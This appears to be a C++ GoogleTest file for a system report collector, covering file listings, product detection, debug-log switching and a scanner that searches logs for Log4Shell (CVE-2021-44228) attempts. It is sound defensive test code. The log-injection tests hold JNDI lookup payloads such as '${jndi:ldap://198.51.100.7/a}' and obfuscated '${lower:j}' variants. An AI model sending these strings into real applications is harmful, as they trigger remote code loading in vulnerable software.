// Files classes, product detection and debug logs, and the log-injection search.

#include <sys/stat.h>
#include <unistd.h>
#include <zlib.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <cerrno>
#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "report/base/error.h"
#include "report/base/string8.h"
#include "report/base/tests/test_util.h"
#include "report/collector/context.h"
#include "report/collector/file_classes.h"
#include "report/collector/log_injection.h"
#include "report/collector/products.h"
#include "report/collector/report.h"
#include "report/collector/tests/collector_fixture.h"
#include "report/collector/variant.h"

namespace {

using xeltest::TempDir;

// Each row builds one class directly. The two rows share the name "Files" and differ only in their
// id and factory.
const XelClassRow kFilesRow = {0, "Files", 0x200, 0x402, 0, 0, CXelFilesClass::Create};
const XelClassRow kGroupRow = {0, "Files", 0x210, 0x402, 0, 0, CXelFilesGroupClass::Create};

// chmod after writing sets the mode exactly, whereas the mode the stream creates with is reduced
// by the umask.
void WriteFile(const std::string& path, const std::string& content, mode_t mode = 0644) {
    std::filesystem::create_directories(std::filesystem::path(path).parent_path());
    std::ofstream(path, std::ios::binary) << content;
    chmod(path.c_str(), mode);
}

std::string CellText(CXelReport* report, int32_t row, int32_t column) {
    _CXelVariant v;
    if (!report->FormatCell(row, column, v, 0) || !v.IsString()) return "<none>";
    return reinterpret_cast<const char*>(v.m_data.p);
}

// Each error text is followed by ";", so "" means no errors and one error reads "text;".
std::string Errors(CXelReport* report) {
    std::string all;
    for (int32_t i = 0; i < report->GetErrorCount(); ++i) {
        CXelString8 e;
        report->GetError(i, e);
        all += std::string(e.c_str()) + ";";
    }
    return all;
}

// Returns the code of a thrown CXelException, freeing its info through FreeAndGetCode. Zero means
// nothing was thrown. Other exception types are not caught and fail the test.
int32_t CodeOf(const std::function<void()>& body) {
    try {
        body();
    } catch (CXelException& ex) {
        return XelErrorInfo::FreeAndGetCode(ex.m_pInfo);
    }
    return 0;
}

TEST(FilesClass, PermissionsTexts) {
    const struct {
        mode_t mode;
        const char* text;
    } cases[] = {
        {S_IFREG | 0644, "-rw-r--r--"},  {S_IFDIR | 0755, "drwxr-xr-x"},  {S_IFREG | 04755, "-rwsr-xr-x"},
        {S_IFREG | 04644, "-rwSr--r--"}, {S_IFREG | 02750, "-rwxr-s---"}, {S_IFREG | 02740, "-rwxr-S---"},
        {S_IFDIR | 01777, "drwxrwxrwt"}, {S_IFDIR | 01776, "drwxrwxrwT"}, {S_IFLNK | 0777, "lrwxrwxrwx"},
        {S_IFIFO | 0600, "prw-------"},  {S_IFSOCK | 0755, "srwxr-xr-x"}, {S_IFCHR | 0620, "crw--w----"},
        {S_IFBLK | 0660, "brw-rw----"},  {0, "?---------"},
    };
    // The texts follow the ls layout: a type letter, then rwx for owner, group and others. Setuid
    // and setgid show "s" in the execute place when that execute bit is set and "S" when it is
    // not. The sticky bit shows "t" or "T" the same way. A mode with no known type starts with
    // "?".
    for (const auto& c : cases) EXPECT_EQ(XelPermissionsText(c.mode).c_str(), std::string(c.text)) << c.text;
}

TEST(FilesClass, ListsFilesWithSizeAndPermissions) {
    TempDir dir;
    // 0640 is chosen so the permissions column must read "-rw-r-----" rather than the default
    // "-rw-r--r--".
    WriteFile(dir.file("a.txt"), "12345", 0640);
    WriteFile(dir.file("sub/inner.txt"), "x");
    // The link is listed as itself: its row shows lrwxrwxrwx, not a.txt's permissions.
    symlink("a.txt", dir.file("link").c_str());
    CXelContext ctx(1);
    CXelFilesClass files(&ctx, &kFilesRow);
    files.SetAttributeText("path", dir.path().c_str());
    // The display name checked next is the path only once the attributes have been applied.
    files.OnAttributesApplied();
    EXPECT_EQ(files.GetNameText(XEL_NAME_DISPLAY).c_str(), dir.path());
    files.Collect();
    CXelReport* r = files.GetReport();
    EXPECT_EQ(Errors(r), "");
    ASSERT_EQ(r->GetRowCount(), 2);  // the folder "sub" is no row
    // Row order depends on the folder listing, so rows are matched by name. Column 1 holds the
    // size as text and column 3 the permissions.
    for (int32_t row = 0; row < 2; ++row) {
        const std::string name = CellText(r, row, 0);
        if (name == "a.txt") {
            EXPECT_EQ(CellText(r, row, 1), "5");
            EXPECT_EQ(CellText(r, row, 3), "-rw-r-----");
        } else {
            EXPECT_EQ(name, "link");
            EXPECT_EQ(CellText(r, row, 3), "lrwxrwxrwx");
        }
    }
}

TEST(FilesClass, Errors) {
    TempDir dir;
    // One file more than kXelFilesMaxEntries makes the class stop at the maximum row count and
    // record one error.
    for (int i = 0; i <= kXelFilesMaxEntries; ++i) WriteFile(dir.file("f" + std::to_string(i)), "");
    CXelContext ctx(1);
    {
        CXelFilesClass files(&ctx, &kFilesRow);
        files.SetAttributeText("path", dir.path().c_str());
        files.Collect();
        EXPECT_EQ(Errors(files.GetReport()), "Err=826,Too many files;");
        EXPECT_EQ(files.GetReport()->GetRowCount(), kXelFilesMaxEntries);
    }
    {
        CXelFilesClass files(&ctx, &kFilesRow);
        files.SetAttributeText("path", (dir.path() + "/missing").c_str());
        files.Collect();
        EXPECT_EQ(Errors(files.GetReport()), "Err=67.0x2," + dir.path() + "/missing;");
    }
    {
        CXelFilesClass files(&ctx, &kFilesRow);
        // With no path, Collect records an error, and Validate refuses the subfolder flag with
        // XEL_E_FILES_NO_PATH.
        files.Collect();
        EXPECT_EQ(Errors(files.GetReport()), "Err=820;");
        XelErrorInfo error;
        files.SetAttributeText("flags", "[\"include_subdirectory\"]");
        files.Validate(error);
        EXPECT_EQ(error.m_nCode, XEL_E_FILES_NO_PATH);
    }
}

TEST(FilesClass, SubfoldersBecomeChildClasses) {
    TempDir dir;
    WriteFile(dir.file("one/a"), "a");
    WriteFile(dir.file("one/deep/b"), "b");
    WriteFile(dir.file("two/c"), "c");
    CXelContext ctx(1);
    CXelClassWrapPtr top(ctx.CreateClassById(0x200, 0), true);
    top.Get()->SetAttributeText("path", dir.path().c_str());
    top.Get()->SetAttributeText("flags", "[\"include_subdirectory\"]");
    top.Get()->OnAttributesApplied();
    EXPECT_TRUE(top.Get()->HasDisplayAttributes(XEL_CLS_SUBCLASS_STYLE));
    XelErrorInfo error;
    // Validate builds a child class for each subfolder, nested below its parent. CountClasses
    // gives 4, counting the top, one, two and the grandchild one/deep. Only one and two are walked
    // as direct children below.
    top.Get()->Validate(error);
    EXPECT_EQ(error.m_nCode, 0);
    EXPECT_EQ(top.Get()->CountClasses(), 4);  // the folder, one, one/deep, two
    std::vector<std::string> names;
    for (CXelClass* c = top.Get()->FindRelative(XEL_REL_FIRST_CHILD); c != nullptr; c = c->FindRelative(XEL_REL_NEXT)) {
        names.push_back(c->GetNameText(XEL_NAME_DISPLAY).c_str());
        EXPECT_TRUE(c->HasDisplayAttributes(XEL_CLS_NO_STYLE));
    }
    // In the order the folder lists them, which the file system decides.
    std::sort(names.begin(), names.end());
    EXPECT_EQ(names, (std::vector<std::string>{"one", "two"}));
}

// A folder's own name is shown whole: a backslash in it is one of its characters.
TEST(FilesClass, DisplayNameKeepsABackslash) {
    TempDir dir;
    // The folder name holds a literal backslash character, written as an escape in the string.
    WriteFile(dir.file("back\\slash/a"), "a");
    CXelContext ctx(1);
    CXelClassWrapPtr top(ctx.CreateClassById(0x200, 0), true);
    top.Get()->SetAttributeText("path", dir.path().c_str());
    top.Get()->SetAttributeText("flags", "[\"include_subdirectory\"]");
    top.Get()->OnAttributesApplied();
    XelErrorInfo error;
    top.Get()->Validate(error);
    ASSERT_EQ(error.m_nCode, 0);
    CXelClass* child = top.Get()->FindRelative(XEL_REL_FIRST_CHILD);
    ASSERT_NE(child, nullptr);
    EXPECT_STREQ(child->GetNameText(XEL_NAME_DISPLAY).c_str(), "back\\slash");
}

// ---- products ----

class ProductsTest : public ::testing::Test {
protected:
    // Runs after the sources member is constructed, so every file written through Root lands below
    // its root prefix. TearDown clears any product home a test set.
    void SetUp() override { root = XelGetCollectorSources().rootPrefix; }
    void TearDown() override { XelSetProductHome(nullptr); }
    std::string Root(const std::string& path) const { return root + path; }

    xeltest::CollectorSources sources;
    std::string root;
};

TEST_F(ProductsTest, DetectsFromEachSource) {
    const std::string self = Root("/opt/self");
    WriteFile(Root("/etc/tvnprod.conf"),
              R"({"products": [{"product_id": "100"}, {"product_id": 100, "install_path": ")" + Root("/opt/a") +
                  R"(", "product_version": "5.0"}, {"product_id": 93, "install_path": "/x"}]})");
    WriteFile(Root("/etc/q8md.install.conf"), "InstallPath = " + self + "\n");
    WriteFile(self + "/conf/q8mdd.conf", "ProductName=Q8ONDREL\nVersion=8.1\n");
    WriteFile(self + "/" + kXelEngineCoreLibrary, "");
    WriteFile(Root("/etc/q8ss.install.conf"), "InstallPath=" + Root("/opt/ss") + "\n");
    WriteFile(Root("/opt/ss/conf/q8ssd.conf"), "UpdateNation=77\n");
    WriteFile(Root("/opt/Talvenor/Qlim/ConfigFile/bldinfo.ini"), "[Other]\nBuildNumber=9\n[Build]\nBuildNumber = 1.2.3.4\nState=Beta\n");

    CXelProducts products;
    products.DetectProducts();
    const XelProductInfo* a = products.GetProduct(0);
    ASSERT_NE(a, nullptr);
    EXPECT_EQ(std::string(a->version.c_str()), "5.0");
    EXPECT_EQ(products.GetProduct(1), nullptr) << "a match without its version is no detection";
    const XelProductInfo* mine = products.GetProduct(XEL_PRODUCT_SELF);
    ASSERT_NE(mine, nullptr);
    EXPECT_EQ(std::string(mine->displayName.c_str()), "Talvenor Q8 Ondrel");
    EXPECT_EQ(std::string(mine->version.c_str()), "8.1");
    // The flags are exactly the engine flag, because the core library file exists in the install
    // folder.
    EXPECT_EQ(mine->flags, static_cast<uint32_t>(XEL_PRODUCT_HAS_ENGINE));
    const XelProductInfo* ss = products.GetProduct(XEL_PRODUCT_SS);
    ASSERT_NE(ss, nullptr);
    // A product whose configuration gives no name or version shows "N/A" for each.
    EXPECT_EQ(std::string(ss->displayName.c_str()), "N/A");
    EXPECT_EQ(std::string(ss->version.c_str()), "N/A");
    const XelProductInfo* qlim = products.GetProduct(XEL_PRODUCT_QLIM);
    ASSERT_NE(qlim, nullptr);
    EXPECT_EQ(std::string(qlim->version.c_str()), "1.2.3.Beta (Build 4)");
    EXPECT_TRUE(products.HasAggregateFlag(XEL_PRODUCT_HAS_ENGINE));
    EXPECT_FALSE(products.HasAggregateFlag(XEL_PRODUCT_HAS_DRIVER));

    // NextProduct advances cursor and returns null at the end. The detected products come in index
    // order, 0, 5, 9 and 11.
    int32_t cursor = 0;
    std::vector<int32_t> order;
    for (const XelProductInfo* p = products.NextProduct(cursor); p != nullptr; p = products.NextProduct(cursor)) {
        order.push_back(p->row->index);
    }
    EXPECT_EQ(order, (std::vector<int32_t>{0, 5, 9, 11}));

    const struct {
        const char* word;
        int32_t index;
    } words[] = {{"q8md", 9}, {"TALVENOR Q8 ONDREL", 9}, {"qlim", 5}, {"kvn", 14}, {"Talvenor KVN Engine", 14},
                 {"", -1},    {"nosuch", -1},           {"q8net", -1}};
    // A short word or the full display name matches regardless of case. Index 14 is not among the
    // detected rows, so lookup also finds products that were not detected. Empty and unknown words
    // give -1.
    for (const auto& w : words) EXPECT_EQ(products.FindProductIndex(w.word), w.index) << w.word;
}

// An install configuration that names no usable folder detects nothing, so
// nothing is read, written or run below it; its problem is told.
TEST_F(ProductsTest, UnusableInstallPathIsNoProduct) {
    const std::string conf = Root("/etc/q8md.install.conf");
    const std::string missing = Root("/opt/missing");
    const struct {
        std::string text, problem;
    } cases[] = {
        {"UserName=x\n", ""},  // not installed: nothing to tell
        {"InstallPath=\n", conf + ": InstallPath is empty"},
        {"InstallPath=opt/self\n", conf + ": InstallPath opt/self is not an absolute path"},
        {"InstallPath=" + missing + "\n", conf + ": InstallPath " + missing + " is not a directory"},
        {"InstallPath=" + conf + "\n", conf + ": InstallPath " + conf + " is not a directory"},
        // Shown escaped as the other programs show it: no control or stray byte
        // reaches the terminal.
        {"InstallPath=/opt/a\tb\x1b[2J\xc2\x9b\xff\n",
         conf + ": InstallPath /opt/a\\tb\\x1b[2J\\xc2\\x9b\\xff is not a directory"},
    };
    // Each case rewrites the same install configuration. The problem text must match exactly, and
    // GetProduct must stay null. A file without an InstallPath key yields no text, while an empty,
    // relative, missing or non-folder path each has its own text.
    for (const auto& c : cases) {
        WriteFile(conf, c.text);
        EXPECT_EQ(c.problem, XelInstallPathProblem(XEL_PRODUCT_SELF)) << c.text;
        CXelProducts products;
        products.DetectProducts();
        EXPECT_EQ(products.GetProduct(XEL_PRODUCT_SELF), nullptr) << c.text;
    }
    // An existing folder gives no problem text.
    WriteFile(conf, "InstallPath=" + Root("/etc") + "\n");
    EXPECT_EQ("", XelInstallPathProblem(XEL_PRODUCT_SELF));
}

TEST_F(ProductsTest, BrokenInventoryAndMissingFilesDetectNothing) {
    // The texts are empty, cut short, have a non-array "products", have entries lacking fields, or
    // lack the key. Not one of them yields a product.
    for (const char* text : {"", "{", R"({"products": 5})", R"({"products": [1, {"product_id": 100}]})", R"({"x": []})"}) {
        WriteFile(Root("/etc/tvnprod.conf"), text);
        CXelProducts products;
        products.DetectProducts();
        int32_t cursor = 0;
        EXPECT_EQ(products.NextProduct(cursor), nullptr) << text;
    }
}

TEST_F(ProductsTest, ZorClientInAUserFolderIsNeverRun) {
    TempDir home;
    const std::string client = home.path() + "/clients/zor";
    const std::string marker = home.path() + "/ran";
    // The script would create the marker file if it ran, and mode 0755 makes it executable.
    WriteFile(client + "/bin/" + kXelZorAgent, "#!/bin/sh\ntouch " + marker + "\necho Version: 9.9\n", 0755);
    // The home folder's log has comma-separated lines whose third field is a folder. The second
    // line names the client folder, and installPath is expected to be that folder rather than
    // "/elsewhere".
    WriteFile(home.path() + "/.zorlog", "a,b,/elsewhere\nx,y," + client + ",z\n");
    XelSetProductHome(home.path().c_str());
    CXelProducts products;
    products.DetectProducts();
    const XelProductInfo* zor = products.GetProduct(XEL_PRODUCT_ZOR);
    ASSERT_NE(zor, nullptr);
    EXPECT_EQ(std::string(zor->installPath.c_str()), client);
    EXPECT_EQ(std::string(zor->version.c_str()), "N/A");
    // The missing marker shows the script never ran, which is also why the version stays "N/A".
    EXPECT_NE(access(marker.c_str(), F_OK), 0) << "the agent in a user-writable folder was run";
}

TEST_F(ProductsTest, EngineDebugLog) {
    const std::string self = Root("/opt/self");
    WriteFile(Root("/etc/q8md.install.conf"), "InstallPath=" + self + "\n");
    WriteFile(self + "/" + kXelEngineCoreLibrary, "");
    CXelProducts products;
    products.DetectProducts();
    EXPECT_FALSE(products.IsDebugLogOn(XEL_PRODUCT_ENGINE));
    // Switching on by word writes a JSON file in the install folder. Its LogFile is that folder
    // with a trailing slash, and IsDebugLogOn reads the state back from it.
    products.SwitchDebugLog("kvn", true);
    std::ifstream in(self + "/" + kXelEngineDebugFile);
    const std::string content((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    EXPECT_EQ(content, "{\n\t\"LogFile\": \"" + self +
                           "/\",\n\t\"LogFlag\": 8448,\n\t\"LogLevel\": 15,\n\t\"LogWork\": 1\n}");
    EXPECT_TRUE(products.IsDebugLogOn(XEL_PRODUCT_ENGINE));
    // Without words the product itself (no switchable log) is passed over.
    products.SwitchDebugLog(nullptr, false);
    EXPECT_FALSE(products.IsDebugLogOn(XEL_PRODUCT_ENGINE));

    // The word of a product without a switchable log, an unknown word, the value 2, and products
    // without a debug-log path each throw their own code.
    EXPECT_EQ(CodeOf([&] { products.SwitchDebugLog("q8md", true); }), XEL_E_DEBUGLOG_INDEX);
    EXPECT_EQ(CodeOf([&] { products.SwitchDebugLog("nosuch", true); }), XEL_E_PRODUCT_WORD);
    EXPECT_EQ(CodeOf([&] { products.SetDebugLog(XEL_PRODUCT_ENGINE, 2); }), XEL_E_DEBUGLOG_VALUE);
    EXPECT_EQ(CodeOf([&] { products.SetDebugLog(XEL_PRODUCT_SELF, 0); }), XEL_E_DEBUGLOG_PATH);
    EXPECT_EQ(CodeOf([&] { products.IsDebugLogOn(XEL_PRODUCT_NET); }), XEL_E_DEBUGLOG_PATH);

    std::remove((self + "/" + kXelEngineCoreLibrary).c_str());
    // After the core library is removed and detection runs again, asking about the engine throws
    // XEL_E_DEBUGLOG_NO_ENGINE.
    products.DetectProducts();
    EXPECT_EQ(CodeOf([&] { products.IsDebugLogOn(XEL_PRODUCT_ENGINE); }), XEL_E_DEBUGLOG_NO_ENGINE);
    products.SwitchDebugLog(nullptr, true);  // nothing to switch, nothing thrown
}

TEST_F(ProductsTest, GroupListsEachProductFolder) {
    const std::string self = Root("/opt/self");
    WriteFile(Root("/etc/q8md.install.conf"), "InstallPath=" + self + "\n");
    WriteFile(self + "/conf/q8mdd.conf", "Version=1\n");
    // The group class reads the shared XelProducts() instance, so detection runs there before
    // Validate.
    XelProducts().DetectProducts();
    CXelContext ctx(1);
    CXelFilesGroupClass group(&ctx, &kGroupRow);
    XelErrorInfo error;
    group.Validate(error);
    EXPECT_EQ(error.m_nCode, 0);
    CXelClass* child = group.FindRelative(XEL_REL_FIRST_CHILD);
    ASSERT_NE(child, nullptr);
    // The group's child is named by the product's install folder, and that folder's "conf"
    // subfolder becomes its own first child.
    EXPECT_EQ(std::string(child->GetNameText(XEL_NAME_DISPLAY).c_str()), self);
    ASSERT_NE(child->FindRelative(XEL_REL_FIRST_CHILD), nullptr);  // conf
    EXPECT_EQ(std::string(child->FindRelative(XEL_REL_FIRST_CHILD)->GetNameText(XEL_NAME_DISPLAY).c_str()), "conf");
    CXelClass::DeleteTree(child);
    XelProducts().DetectProducts();  // forget the fixture
}

// ---- log injection ----

void WriteGz(const std::string& path, const std::string& content) {
    // ASSERT_NE in a void helper returns from the helper on failure, so gzwrite is never given a
    // null handle.
    gzFile f = gzopen(path.c_str(), "wb");
    ASSERT_NE(f, nullptr);
    gzwrite(f, content.data(), static_cast<unsigned>(content.size()));
    gzclose(f);
}

// Returns whether any line matched, and when lines is given it receives the matched lines.
bool Found(const std::string& folder, bool compressed, std::string* lines = nullptr) {
    CXelString8 out;
    const bool found = XelSearchLogFiles(folder.c_str(), compressed, &out, 4096);
    if (lines != nullptr) *lines = out.c_str();
    return found;
}

TEST(LogInjection, LinesThatMatch) {
    const struct {
        const char* line;
        bool found;
    } cases[] = {
        {"${jndi:ldap://198.51.100.7/a}", true},
        {"x ${JNDI:LDAPS://h/a} y", true},
        {"${${lower:j}ndi:${lower:r}mi://h/a}", true},
        {"${jndi:dns://h}", true},
        {"${jndi:iiop://h}", true},
        {"${jndi:corba://h}", true},
        {"${jndi:nds://h}", true},
        {"${jndi:nis://h}", true},
        {"${jndi:http://h}", true},
        {"${jndi:ftp://h}", false},
        {"${jndi:ldap//h}", false},
        {"jndi ldap://h", false},
        {"${${LOWER:j}ndi:${LOWER:l}dap://h}", false},  // the obfuscation is undone as written only
        {"${j}ndi:ldap://h}", true},            // every closing brace goes first
    };
    // A fresh folder per case keeps earlier files out. The line sits between "before" and "after",
    // and only the matching line comes back, ending in a newline.
    for (const auto& c : cases) {
        TempDir dir;
        WriteFile(dir.file("app.log"), std::string("before\n") + c.line + "\nafter");
        std::string lines;
        EXPECT_EQ(Found(dir.path(), false, &lines), c.found) << c.line;
        if (c.found) {
            EXPECT_EQ(lines, std::string(c.line) + "\n");
        }
    }
}

TEST(LogInjection, WhichFilesAreRead) {
    TempDir dir;
    TempDir outside;
    const std::string attack = "${jndi:ldap://h/a}\n";
    WriteFile(outside.file("target.log"), attack);
    // Both a link to the file and a link to the folder that holds it are placed in the searched
    // folder.
    symlink(outside.file("target.log").c_str(), dir.file("link.log").c_str());
    symlink(outside.path().c_str(), dir.file("linked-folder").c_str());
    // The leading NUL byte makes the file count as binary, so it is skipped although it holds a
    // matching line.
    WriteFile(dir.file("bin.log"), std::string("\0\1", 2) + attack);
    WriteGz(dir.file("rotated.1.gz"), "quiet\n" + attack);
    EXPECT_FALSE(Found(dir.path(), false)) << "links are not followed, binary files and gzip data are skipped";
    EXPECT_TRUE(Found(dir.path(), true));
    std::filesystem::rename(dir.file("rotated.1.gz"), dir.file("rotated.1"));
    // Decompression depends on the ".gz" name ending, not on the file's content.
    EXPECT_FALSE(Found(dir.path(), true)) << "only names ending in .gz are decompressed";
    WriteFile(dir.file("fake.gz"), attack);
    EXPECT_FALSE(Found(dir.path(), true)) << "a plain file named .gz is not gzip data";
    // With decompression off, fake.gz is read as plain text and its line is found.
    EXPECT_TRUE(Found(dir.path(), false));
    std::remove(dir.file("fake.gz").c_str());
    WriteFile(dir.file("a/b/c/deep.log"), attack);
    // Matches are found three folders deep.
    EXPECT_TRUE(Found(dir.path(), false));
    EXPECT_FALSE(Found(dir.file("missing"), false));
}

struct Seen {
    std::vector<std::string> texts;
};

// For XEL_EVT_DETECTED, value is a C string and data is the Seen pointer the context was given.
// Other events are ignored. Every event returns 1.
int Record(uint32_t event, uintptr_t value, uintptr_t data) {
    if (event == XEL_EVT_DETECTED) reinterpret_cast<Seen*>(data)->texts.emplace_back(reinterpret_cast<const char*>(value));
    return 1;
}

TEST(LogInjection, DetectChecks) {
    xeltest::CollectorSources sources;
    const std::string logs = XelGetCollectorSources().rootPrefix + "/var/log";
    std::filesystem::create_directories(logs);
    Seen seen;
    CXelContext ctx(1);
    // The two options hand the context the Seen record and the callback that fills it. Record
    // casts data back to Seen, so both must be set together.
    ctx.SetOption(301, reinterpret_cast<uintptr_t>(&seen));
    ctx.SetOption(302, reinterpret_cast<uintptr_t>(&Record));
    // A null or empty identifier returns false before any log is searched.
    EXPECT_FALSE(DetectLogInjection(ctx, nullptr));
    EXPECT_FALSE(DetectLogInjection(ctx, ""));
    WriteGz(logs + "/x.gz", "${jndi:rmi://h}\n");
    // The identifier given in lowercase is accepted, and the compressed file under var/log is
    // searched. The callback receives the identifier in uppercase.
    EXPECT_TRUE(DetectLogInjection(ctx, "cve-2021-44228"));
    EXPECT_EQ(seen.texts, (std::vector<std::string>{"CVE-2021-44228"}));
    // An identifier the detector does not know throws XEL_E_DETECT_UNKNOWN_ID.
    EXPECT_EQ(CodeOf([&] { DetectLogInjection(ctx, "CVE-2017-5638"); }), XEL_E_DETECT_UNKNOWN_ID);
}

}  // namespace
